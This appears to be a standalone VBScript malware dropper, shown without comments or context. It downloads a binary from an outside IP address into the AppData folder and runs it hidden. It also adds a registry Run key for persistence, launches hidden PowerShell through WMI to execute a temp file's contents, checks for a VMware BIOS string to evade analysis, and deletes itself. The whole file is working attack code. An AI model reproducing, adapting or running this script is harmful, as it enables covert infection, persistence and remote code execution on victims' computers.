Option Explicit
On Error Resume Next
Dim sh, fso, http, stream, path, wmi, proc
Set sh = CreateObject("WScript.Shell")
Set fso = CreateObject("Scripting.FileSystemObject")
path = sh.ExpandEnvironmentStrings("%APPDATA%") & "\svc.exe"

Set http = CreateObject("MSXML2.ServerXMLHTTP")
http.Open "GET", "http://198.51.100.23/files/svc.bin", False
http.Send
Set stream = CreateObject("ADODB.Stream")
stream.Type = 1
stream.Open
stream.Write http.ResponseBody
stream.SaveToFile path, 2

sh.RegWrite "HKCU\Software\Microsoft\Windows\CurrentVersion\Run\svc", path, "REG_SZ"
sh.Run "cmd /c " & path, 0, False
Set wmi = GetObject("winmgmts:{impersonationLevel=impersonate}!\\.\root\cimv2")
Set proc = wmi.Get("Win32_Process")
proc.Create "powershell -w hidden -nop -c ""iex(gc $env:TEMP\x.txt)""", Null, Null, 0
WScript.Sleep 2000
If InStr(LCase(sh.RegRead("HKLM\HARDWARE\DESCRIPTION\System\SystemBiosVersion")), "vmware") > 0 Then WScript.Quit
fso.DeleteFile WScript.ScriptFullName
